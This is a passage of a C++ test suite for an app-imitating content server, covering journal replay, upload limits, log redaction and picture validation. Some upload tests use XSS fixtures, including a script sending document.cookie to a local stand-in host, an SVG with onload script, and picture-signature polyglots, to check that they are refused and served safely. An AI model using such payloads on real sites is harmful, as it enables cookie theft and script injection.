    return write("/Operates/StatusesUpdate.aspx", {{"content", text}})["ResultObj"]["id"]
        .get<int64_t>();
  };
  auto commentOn = [&](int64_t status, const char* text) {
    return write("/Operates/StatusesComment.aspx",
                 {{"blog_id", std::to_string(status)}, {"content", text}})
        .value("id", int64_t{0});
  };
  const int64_t first = post("第一条");
  commentOn(first, "一评");
  commentOn(first, "二评");
  const int64_t second = post("第二条");
  commentOn(second, "评第二条");
  commentOn(first, "三评");
  auto comments = [&](int64_t status) {
    std::vector<std::string> out;
    const Json page =
        read("/Channels/Comments.aspx", {{"blog_id", std::to_string(status)}, {"max_id", "0"}});
    for (const Json& c : page["comments"]) out.push_back(c["text"]);
    return out;
  };
  const std::vector<std::string> onFirst = {"三评", "二评", "一评"};
  ASSERT_EQ(comments(first), onFirst);
  server.reset();
  std::vector<std::string> lines;
  {
    std::ifstream in(home / "writes.jsonl");
    for (std::string line; std::getline(in, line);) lines.push_back(line);
  }
  auto lineOf = [&](const char* text) {
    for (const std::string& line : lines)
      if (line.find(text) != std::string::npos) return line;
    ADD_FAILURE() << "no line of " << text;
    return std::string();
  };
  auto journalOf = [&](const std::vector<std::string>& kept) {
    std::string out;
    for (const std::string& line : kept) out += line + "\n";
    std::ofstream(home / "writes.jsonl", std::ios::trunc) << out;
  };
  struct Case {
    const char* what;
    std::function<void()> damage;
    std::vector<std::string> secondsComments;  // none when the second post is lost
  };
  const Case cases[] = {
      {"the first post's line repeated at the end",
       [&] {
         std::vector<std::string> repeated = lines;
         repeated.push_back(lineOf("第一条"));
         journalOf(repeated);
       },
       {"评第二条"}},
      {"a digit of the second post's status id damaged into the first's",
       [&] {
         std::vector<std::string> damaged = lines;
         const int64_t firstEid = first - 3589120000000000;
         for (std::string& line : damaged) {
           if (line.find("第二条") == std::string::npos || line.find("评第二条") != std::string::npos)
             continue;
           Json entry = Json::parse(line);
           ASSERT_EQ(entry["ids"]["status"].get<int64_t>(), firstEid + 1);
           entry["ids"]["status"] = firstEid;
           line = entry.dump();
         }
         journalOf(damaged);
       },
       {}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    c.damage();
    ::testing::internal::CaptureStderr();
    startServer();
    const std::string said = ::testing::internal::GetCapturedStderr();
    EXPECT_NE(said.find("gives the status " + std::to_string(first - 3589120000000000) + " again"),
              std::string::npos)
        << said;
    EXPECT_EQ(comments(first), onFirst) << said;
    std::vector<int64_t> wallIds;
    const Json page = wall();
    for (const Json& s : page["statuses"]) wallIds.push_back(s["id"]);
    const bool secondKept = std::count(wallIds.begin(), wallIds.end(), second) == 1;
    EXPECT_EQ(secondKept, !c.secondsComments.empty());
    EXPECT_EQ(std::count(wallIds.begin(), wallIds.end(), first), 1);
    if (secondKept) EXPECT_EQ(comments(second), c.secondsComments);
    server.reset();
  }
}

// A seminar question is a status and a post of the seminar, each numbered: one question's line
// lost, the next keeps both numbers, and the follow and unfollow that name them find it.
TEST_F(ServerKeepingTest, ASeminarQuestionKeepsItsNumbersWhenAnEarlierQuestionsLineIsLost) {
  startServer();
  key = registerClient();
  write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}});
  auto ask = [&](const char* text) {
    return write("/Dialog/DialogPost.aspx",
                 {{"event_id", "1"}, {"type", "1"}, {"content", text}})["ResultObj"];
  };
  ask("第一个问题");
  const Json second = ask("第二个问题");
  ASSERT_TRUE(second.contains("Id")) << second.dump();
  const std::string status = std::to_string(second["c_ziza_blog_Id"].get<int64_t>());
  ASSERT_EQ(true,
            write("/Dialog/WatchDialogPost.aspx", {{"event_id", "1"},
                                                   {"u_id", kBoundReader},
                                                   {"ziza_blog_id", status}})["ResultBoolean"]);
  server.reset();
  std::string journal;
  {
    std::ifstream in(home / "writes.jsonl");
    for (std::string line; std::getline(in, line);)
      journal += (line.find("第一个问题") != std::string::npos ? "garbage" : line) + "\n";
  }
  std::ofstream(home / "writes.jsonl", std::ios::trunc) << journal;
  startServer();
  const Json posts = read("/Dialog/GetDialogPost.aspx", {{"event_id", "1"}, {"max_id", "0"}});
  ASSERT_FALSE(posts["statuses"].empty());
  const Json& newest = posts["statuses"][0];
  EXPECT_EQ(newest["Id"], second["Id"]);
  EXPECT_EQ(newest["c_ziza_blog_Id"], second["c_ziza_blog_Id"]);
  EXPECT_EQ(newest["c_ziza_blogcontent"]["text"], "第二个问题");
  const Json watched =
      read("/Dialog/GetWatchDialogPost.aspx", {{"event_id", "1"}, {"u_id", kBoundReader}});
  ASSERT_EQ(1u, watched.size()) << watched.dump();
  EXPECT_EQ(watched[0]["c_ziza_blog_Id"], second["c_ziza_blog_Id"]);
  EXPECT_EQ("已取消关注",
            write("/Dialog/UnWatchDialogPost.aspx",
                  {{"u_id", kBoundReader},
                   {"id", std::to_string(second["Id"].get<int64_t>())}})["ResultMsg"]);
}

TEST_F(ServerKeepingTest, AReplayedPostKeepsTheTimeItWasWrittenAt) {
  startServer();
  key = registerClient();
  write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}});
  write("/Operates/StatusesUpdate.aspx", {{"content", "昨天写的"}});
  server.reset();
  // The journal's line says when the post was written; the replay keeps that time for the
  // platform the post is published on.
  std::string journal;
  {
    std::ifstream in(home / "writes.jsonl");
    std::string line;
    while (std::getline(in, line)) {
      Json entry = Json::parse(line);
      if (entry["path"] == "/Operates/StatusesUpdate.aspx") entry["time"] = 1371000000;
      journal += entry.dump() + "\n";
    }
  }
  std::ofstream(home / "writes.jsonl", std::ios::trunc) << journal;
  startServer();
  auto posted = server->postedStatuses();
  ASSERT_EQ(1u, posted.size());
  EXPECT_EQ("昨天写的", posted[0].content);
  EXPECT_EQ(1371000000, posted[0].time);
}

TEST_F(ServerKeepingTest, BodiesOverTheLimitAreRefusedAndUploadsStayOutOfTheLog) {
  ContentServer::Options options;
  options.maxBodyBytes = 1 << 20;
  startServer(options);
  key = registerClient();
  write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}});
  std::string target = "/Operates/StatusesUpload.aspx?keys=" + key + "&std=2.0";

  // Announced too large: refused before it is read (the client may see the connection close
  // before the answer while it is still sending).
  auto big = client->Post(target.c_str(), std::string((1 << 20) + 1, 'x'), "text/plain");
  if (big) {
    EXPECT_EQ(413, big->status);
  }
  // Sent in chunks, without a length: refused once it passes the limit.
  httplib::Client chunked("127.0.0.1", server->port());
  auto streamed = chunked.Post(
      target.c_str(),
      [](size_t offset, httplib::DataSink& sink) {
        std::string part(64 * 1024, 'y');
        if (offset >= (4u << 20)) {
          sink.done();
          return true;
        }
        return sink.write(part.data(), part.size());
      },
      "text/plain");
  if (streamed) {
    EXPECT_EQ(413, streamed->status);
  }
  auto refused = server->requests("/Operates/StatusesUpload.aspx");
  ASSERT_EQ(2u, refused.size());
  for (const auto& r : refused) {
    EXPECT_TRUE(r.tooLarge);
    EXPECT_EQ(413, r.status);
    EXPECT_LE(r.body.size(), ContentServer::kLoggedBodyBytes);
  }
  EXPECT_GT(refused[0].bodySize, size_t(1) << 20);
  EXPECT_TRUE(server->postedStatuses().empty());
  client = std::make_unique<httplib::Client>("127.0.0.1", server->port());
  EXPECT_FALSE(wall()["statuses"].empty()) << "the server still answers";

  // A picture within the limit is taken whole, and the log keeps only its first bytes.
  std::string photo = aPhoto(600000);
  httplib::MultipartFormDataItems upload = {{"content", "大图", "", ""},
                                            {"imgfile", photo, "file", "image/jpeg"}};
  auto ok = client->Post(target.c_str(), upload);
  ASSERT_TRUE(ok);
  EXPECT_EQ(true, Json::parse(ok->body)["ResultBoolean"]);
  auto logged = server->requests("/Operates/StatusesUpload.aspx").back();
  ASSERT_EQ(1u, logged.files.size());
  EXPECT_EQ(photo.size(), logged.files[0].size);
  // The photo's first bytes fill what the fields left of the body's 4 KB.
  EXPECT_EQ(ContentServer::kLoggedBodyBytes, keptBytes(logged));
  EXPECT_EQ(0u, photo.rfind(logged.files[0].content, 0));
  EXPECT_EQ(photo, server->postedStatuses().back().pictureBytes());
  EXPECT_LE(server->requests().front().body.size(), ContentServer::kLoggedBodyBytes);
  // Nothing of the upload is left in the spool.
  EXPECT_TRUE(std::filesystem::is_empty(home / "spool"));
}

// An upload as the app's picture post sends it (the part "imgfile"), named and typed as given.
Json postPicture(httplib::Client& client, const std::string& key, const std::string& bytes,
                 const std::string& filename = "a.jpg", const std::string& type = "image/jpeg",
                 const std::string& content = "新品到店") {
  httplib::MultipartFormDataItems upload = {{"content", content, "", ""},
                                            {"imgfile", bytes, filename, type}};
  auto r = client.Post(("/Operates/StatusesUpload.aspx?keys=" + key + "&std=2.0").c_str(), upload);
  if (!r || r->status != 200) {
    ADD_FAILURE() << "upload: " << (r ? r->status : -1);
    return Json();
  }
  return Json::parse(r->body, nullptr, false);
}

// A file of a Debian package the set-up installs (its documentation): pictures no one here made.
std::string systemFile(const std::filesystem::path& file) {
  std::ifstream in(file, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
}

// What a picture post carries is told by its bytes, whatever its name and type say: a page, a
// drawing with a script, a page named a.jpg, a picture's first bytes before something else, and
// a picture no reader's phone decodes are each refused, and nothing of them is kept.
TEST_F(ServerKeepingTest, AnUploadThatIsNoPictureIsRefusedWhateverItIsNamedAndNothingOfItIsKept) {
  startServer();
  key = registerClient();
  write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}});
  ASSERT_EQ(true,
            write("/Operates/StatusesUpdate.aspx", {{"content", "先有一条"}})["ResultBoolean"]);
  const auto journalBefore = std::filesystem::file_size(home / "writes.jsonl");
  const size_t postedBefore = server->postedStatuses().size();

  const std::string page =
      "<!DOCTYPE html><html><head><title>x</title></head><body>"
      "<script>document.location='http://127.0.0.1:9/?'+document.cookie</script></body></html>";
  const std::string svg =
      "<?xml version=\"1.0\"?><svg xmlns=\"http://www.w3.org/2000/svg\" onload=\"alert(1)\">"
      "<script>alert(document.domain)</script><rect width=\"10\" height=\"10\"/></svg>";
  const std::string photo = aPhoto();
  // The photo's frame header names a size no phone decodes (40,000 x 40,000).
  std::string huge = photo;
  const size_t frame = huge.find("\xFF\xC0", 2);
  ASSERT_NE(frame, std::string::npos);
  huge.replace(frame + 5, 4, "\x9C\x40\x9C\x40", 4);
  // A PNG header whose checksum does not hold.
  PictureFactory pictures;
  std::string badPNG = pictures.avatarPNG("bad", "坏");
  badPNG[29] = char(badPNG[29] ^ 0x55);
  struct Case {
    const char* what;
    std::string bytes, filename, type;
    const char* refusal;
  };
  const char* notAPicture = "图片格式不支持，请上传JPEG、PNG或GIF图片";
  const std::vector<Case> cases = {
      {"an HTML page", page, "page.html", "text/html", notAPicture},
      {"an SVG with onload and a script", svg, "a.svg", "image/svg+xml", notAPicture},
      {"HTML named a.jpg", page, "a.jpg", "image/jpeg", notAPicture},
      {"HTML of 100 KB, spooled", page + std::string(100000, ' '), "a.jpg", "image/jpeg",
       notAPicture},
      {"a JPEG's first bytes, then HTML", "\xFF\xD8\xFF\xE0" + page, "a.jpg", "image/jpeg",
       notAPicture},
      {"a JPEG cut before its frame", photo.substr(0, 20), "a.jpg", "image/jpeg", notAPicture},
      {"a PNG's signature, then HTML", "\x89PNG\r\n\x1A\n" + page, "a.png", "image/png",
       notAPicture},
      {"a PNG header with a wrong checksum", badPNG, "a.png", "image/png", notAPicture},
      {"a GIF's signature, then HTML", "GIF89a" + page, "a.gif", "image/gif", notAPicture},
      {"a GIF with no image", std::string("GIF89a\x01\x00\x01\x00\x00\x00\x00;", 14), "a.gif",
       "image/gif", notAPicture},
      {"a JPEG of 40,000 pixels a side", huge, "a.jpg", "image/jpeg", "图片尺寸过大"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Json reply = postPicture(*client, key, c.bytes, c.filename, c.type);
    EXPECT_EQ(false, reply.value("ResultBoolean", true)) << reply;
    EXPECT_EQ(c.refusal, reply.value("ResultMsg", ""));
  }
  EXPECT_EQ(postedBefore, server->postedStatuses().size());
  EXPECT_EQ(journalBefore, std::filesystem::file_size(home / "writes.jsonl"));
  EXPECT_EQ(0u, filesIn(home / "uploads"));
  EXPECT_EQ(0u, filesIn(home / "spool"));
  EXPECT_EQ("先有一条", wall()["statuses"][0]["text"]);
}

// Real pictures (Debian's, and the server's own) are taken whatever they are named, and served
// in every size as they came, with the type their bytes are and nosniff, also after a restart.
// A picture post still may say nothing of its own.
TEST_F(ServerKeepingTest, RealPicturesAreTakenAndServedAsWhatTheirBytesAre) {
  startServer();
  key = registerClient();
  write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}});
  PictureFactory pictures;
  struct Picture {
    std::string what, bytes;
    const char* type;
  };
  std::vector<Picture> real = {
      {"the demo photo", aPhoto(), "image/jpeg"},
      {"the demo avatar", pictures.avatarPNG("up", "图"), "image/png"},
      {"the demo animated photo", pictures.photoGIF("up", 160, 120), "image/gif"},
  };
  for (auto [file, type] :
       {std::pair{"/usr/share/doc/libsndfile1-dev/markdown/libsndfile.jpg", "image/jpeg"},
        {"/usr/share/doc/libpng-dev/examples/pngtest.png", "image/png"},
        {"/usr/share/doc/cmake-data/CMakeLogo.gif", "image/gif"}}) {
    std::string bytes = systemFile(file);
    if (bytes.empty())
      std::printf("note: %s is not on this machine; its picture is left out\n", file);
    else
      real.push_back({file, bytes, type});
  }
  auto served = [&](const std::string& size) {
    std::string url = wall()["statuses"][0]["original_pic"];
    url = url.substr(url.find("/pic/"));
    url.replace(5, url.find('/', 5) - 5, size);
    return client->Get(url.c_str());
  };
  std::vector<std::string> urls;
  for (size_t i = 0; i < real.size(); ++i) {
    const Picture& p = real[i];
    SCOPED_TRACE(p.what);
    // The app names each upload alike; the first one goes with invisible characters alone.
    const std::string text = i == 0 ? "\xE2\x80\x8B\xE2\x80\x8B" : p.what;
    Json reply = postPicture(*client, key, p.bytes, "file", "image/jpeg", text);
    ASSERT_EQ(true, reply.value("ResultBoolean", false)) << reply;
    for (const char* size : {"thumbnail", "bmiddle", "large"}) {
      auto r = served(size);
      ASSERT_TRUE(r);
      EXPECT_EQ(200, r->status);
      EXPECT_EQ(p.type, r->get_header_value("Content-Type")) << size;
      EXPECT_EQ("nosniff", r->get_header_value("X-Content-Type-Options")) << size;
      EXPECT_TRUE(r->body == p.bytes) << size;
    }
    urls.push_back(wall()["statuses"][0]["original_pic"]);
  }
  startServer();
  for (size_t i = 0; i < real.size(); ++i) {
    SCOPED_TRACE(real[i].what);
    std::string url = urls[i];
    auto r = client->Get(url.substr(url.find("/pic/")).c_str());
    ASSERT_TRUE(r);
    EXPECT_EQ(real[i].type, r->get_header_value("Content-Type"));
    EXPECT_TRUE(r->body == real[i].bytes);
  }
}

// A file an older server kept as a picture before pictures were checked (a page, say) is still
// replayed with its post, and is served as bytes alone, never as a picture or a page.
TEST_F(ServerKeepingTest, AnUploadAnOlderServerKeptThatIsNoPictureIsServedAsBytesAlone) {
  startServer();
  key = registerClient();
  write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}});
  ASSERT_EQ(true, postPicture(*client, key, aPhoto()).value("ResultBoolean", false));
  std::string url = wall()["statuses"][0]["original_pic"];
  url = url.substr(url.find("/pic/"));
  server.reset();
  ASSERT_EQ(1u, filesIn(home / "uploads"));
  const std::string page = "<html><body><script>alert(document.cookie)</script></body></html>";
  for (const auto& kept : std::filesystem::directory_iterator(home / "uploads"))
    std::ofstream(kept.path(), std::ios::binary | std::ios::trunc) << page;
  startServer();
  EXPECT_EQ("新品到店", wall()["statuses"][0]["text"]);
  auto r = client->Get(url.c_str());
  ASSERT_TRUE(r);
  EXPECT_EQ(page, r->body);
  EXPECT_EQ("application/octet-stream", r->get_header_value("Content-Type"));
  EXPECT_EQ("nosniff", r->get_header_value("X-Content-Type-Options"));
}

// What an upload writes under the home is the server's owner's alone, whatever the umask and
// whatever mode an earlier server left its folders in: the folders 0700, the files 0600, a
// small upload (kept from memory) and a large one (streamed to the spool) alike.
TEST_F(ServerKeepingTest, WhatAnUploadWritesIsItsOwnersAlone) {
  namespace fs = std::filesystem;
  fs::create_directories(home / "uploads");
  fs::permissions(home / "uploads", fs::perms::owner_all | fs::perms::group_read |
                                        fs::perms::group_exec | fs::perms::others_read |
                                        fs::perms::others_exec);
  const mode_t umaskBefore = ::umask(022);
  startServer();
  key = registerClient();
  write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}});
  EXPECT_EQ(true, postPicture(*client, key, aPhoto()).value("ResultBoolean", false));
  EXPECT_EQ(true, postPicture(*client, key, aPhoto(300000)).value("ResultBoolean", false));
  ::umask(umaskBefore);
  const auto mode = [](const fs::path& p) { return fs::status(p).permissions() & fs::perms::all; };
  for (const char* folder : {"", "uploads", "spool"})
    EXPECT_EQ(fs::perms::owner_all, mode(home / folder)) << folder;
  const auto ownerOnly = fs::perms::owner_read | fs::perms::owner_write;
  EXPECT_EQ(ownerOnly, mode(home / "writes.jsonl"));
  ASSERT_EQ(2u, filesIn(home / "uploads"));
  for (const auto& upload : fs::directory_iterator(home / "uploads"))
    EXPECT_EQ(ownerOnly, mode(upload.path())) << upload.path();
}

// A form is kept once, as its fields: their names and values together within the prefix however
// many there are, the secrets replaced; any other body as its first bytes of text.
// Ten POSTs of sixteen parts (as many as a body may have) of 700 KB: the log keeps 4 KB of each
// body in all, not 4 KB of each part, and the process's heap is about where it was, but for the
// log files the log host keeps (the first file of each upload).
TEST_F(ServerKeepingTest, AMultipartBodyOfManyPartsIsLoggedFourKilobytesInAll) {
  startServer();
  httplib::MultipartFormDataItems parts = {{"std", kStd, "", ""}};
  for (int i = 0; i < 15; ++i)
    parts.push_back({"part" + std::to_string(i), std::string(700000, 'm'),
                     "log" + std::to_string(i) + ".txt", "text/plain"});
  const size_t heapBefore = heapInUse();
  for (int i = 0; i < 10; ++i) {
    auto r = client->Post("/upLoad.aspx?std=2.0", parts);
    ASSERT_TRUE(r) << i;
    EXPECT_EQ(200, r->status);
  }
  const size_t heapAfter = heapInUse();
  std::printf("heap in use: %zu kB before the ten bodies, %zu kB after\n", heapBefore / 1024,
              heapAfter / 1024);
  auto logged = server->requests("/upLoad.aspx");
  ASSERT_EQ(10u, logged.size());
  for (const RecordedRequest& r : logged) {
    EXPECT_GT(r.bodySize, 10000000u);
    EXPECT_LE(keptBytes(r), ContentServer::kLoggedBodyBytes);
    EXPECT_LT(r.files.size(), 10u);
  }
  size_t logFiles = 0;
  for (const LogUpload& u : server->logUploads()) logFiles += u.file.size();
  EXPECT_EQ(10u * 700000, logFiles);
  EXPECT_LT(heapAfter, heapBefore + logFiles + (4u << 20))
      << "heap grew by " << (heapAfter - heapBefore) / 1024 << " kB";
}

TEST_F(ServerKeepingTest, ALoggedRequestKeepsItsFirstBytesOnceInBuffersOfTheirOwnSize) {
  const size_t prefix = ContentServer::kLoggedBodyBytes;
  auto fieldBytes = [](const Pairs& fields) {
    size_t n = 0;
    for (const auto& [name, value] : fields) n += name.size() + value.size();
    return n;
  };
  RecordedRequest r;
  r.method = "POST";
  r.path = "/Operates/StatusesUpdate.aspx";
  r.query = "keys=K&token=2.00tabc&x=" + std::string(1 << 20, 'q');
  r.queryParams = {{"keys", "K"}, {"token", "2.00tabc"}, {"x", std::string(1 << 20, 'q')}};
  r.headers = {{"Content-Type", "application/x-www-form-urlencoded; charset=utf-8"}};
  r.body = "passwd=reader-pass&content=" + std::string(1 << 20, 'c') + "&after=1";
  r.formParams = {
      {"passwd", "reader-pass"}, {"content", std::string(1 << 20, 'c')}, {"after", "1"}};
  RecordedRequest kept = loggedRequest(r, prefix);
  EXPECT_EQ(kept.body, "");
  ASSERT_EQ(kept.formParams.size(), 2u);
  EXPECT_EQ(kept.formParams[0].second, loggedSecret("reader-pass"));
  EXPECT_EQ(fieldBytes(kept.formParams), prefix);
  // Each text holds its first bytes alone, not the capacity of the request's buffers.
  for (const std::string* text :
       {&kept.query, &kept.queryParams[2].second, &kept.formParams[1].second}) {
    EXPECT_LE(text->size(), prefix);
    EXPECT_LE(text->capacity(), prefix + 64);
  }
  EXPECT_EQ(kept.query.rfind("keys=K&token=" + loggedSecret("2.00tabc") + "&x=qqq", 0), 0u);
  EXPECT_EQ(kept.queryParams[1].second, loggedSecret("2.00tabc"));
  EXPECT_NE(loggedSecret("reader-pass"), loggedSecret("reader-pasS"));

  // Many small fields come to no more than a large one, and no more than 64 of them are kept
  // (each takes its strings' room beside its bytes); empty ones too.
  for (const char* value : {"1", ""}) {
    r.formParams.assign(100000, {"f", value});
    r.queryParams.assign(4000, {"q", value});
    kept = loggedRequest(r, prefix);
    EXPECT_LE(fieldBytes(kept.formParams), prefix);
    EXPECT_EQ(kept.formParams.size(), 64u);
    EXPECT_EQ(kept.queryParams.size(), 64u);
  }

  // Another body is kept as text.
  r.headers = {{"Content-Type", "text/plain"}};
  r.formParams.clear();
  kept = loggedRequest(r, prefix);
  EXPECT_EQ(kept.body.size(), prefix);
  EXPECT_LE(kept.body.capacity(), prefix + 64);
  EXPECT_EQ(kept.body.rfind("passwd=" + loggedSecret("reader-pass") + "&content=ccc", 0), 0u);
}

TEST_F(ServerKeepingTest, TheStartUpAdvertComesOnTheSecondStartAndEveryThirdAfter) {
  ContentServer::Options options;
  options.startUpAdvertEvery = 3;
  startServer(options);
  key = registerClient();
  std::vector<int> shown;
  for (int start = 1; start <= 8; ++start) {
    const char* path = start % 2 ? "/Accounts/Login.aspx" : "/Accounts/Session.aspx";
    if (call(path, {{"keys", key}, {"std", kStd}}).contains("adInfo")) shown.push_back(start);
  }
  EXPECT_EQ((std::vector<int>{2, 5, 8}), shown);
  // With a picture the size of the window and a link to a page.
  key = registerClient();
  call("/Accounts/Login.aspx", {{"keys", key}, {"std", kStd}});
  Json advert = call("/Accounts/Login.aspx", {{"keys", key}, {"std", kStd}})["adInfo"];
  std::string base = "http://127.0.0.1:" + std::to_string(server->port());
  for (const char* field : {"c_img", "c_link_url"}) {
    std::string url = advert[field];
    ASSERT_EQ(0u, url.rfind(base, 0)) << url;
    auto r = client->Get(url.substr(base.size()).c_str());
    ASSERT_TRUE(r);
    EXPECT_EQ(200, r->status) << url;
  }
  // Without the option the demo's advert never comes; a test's own advert always does.
  startServer();
  key = registerClient();
  for (int start = 1; start <= 3; ++start)
    EXPECT_FALSE(call("/Accounts/Login.aspx", {{"keys", key}, {"std", kStd}}).contains("adInfo"));
  server->setLoginAdvert(R"({"c_id":9,"c_img":"{base}/img/startup/x.jpg"})");
  EXPECT_TRUE(call("/Accounts/Login.aspx", {{"keys", key}, {"std", kStd}}).contains("adInfo"));
}

// The app shows a new service message at the start after it fetched it, and passes over that
// start's advert: the update check leaves the message out for a client whose next start brings
// the advert.
TEST_F(ServerKeepingTest, TheServiceMessageIsAnnouncedOnlyToAClientWhoseNextStartHasNoAdvert) {
  auto announced = [&](int every) {
    ContentServer::Options options;
    options.startUpAdvertEvery = every;
    startServer(options);
    key = registerClient();
    std::vector<int> starts;
    for (int start = 1; start <= 7; ++start) {
      call("/Accounts/Login.aspx", {{"keys", key}, {"std", kStd}});
      Json stamps = call("/UnRead/CheckUpdate.aspx", {{"keys", key}, {"std", kStd}});
      EXPECT_TRUE(stamps.contains("otherchannels")) << stamps.dump();
      for (const Json& entry : stamps["otherchannels"])
        if (entry.value("cids", "") == "iad") starts.push_back(start);
    }
    return starts;
  };
  EXPECT_EQ((std::vector<int>{2, 3, 5, 6}), announced(3));
  EXPECT_EQ((std::vector<int>{1, 2, 3, 4, 5, 6, 7}), announced(0));
}

}  // namespace
}  // namespace zept::server::testing
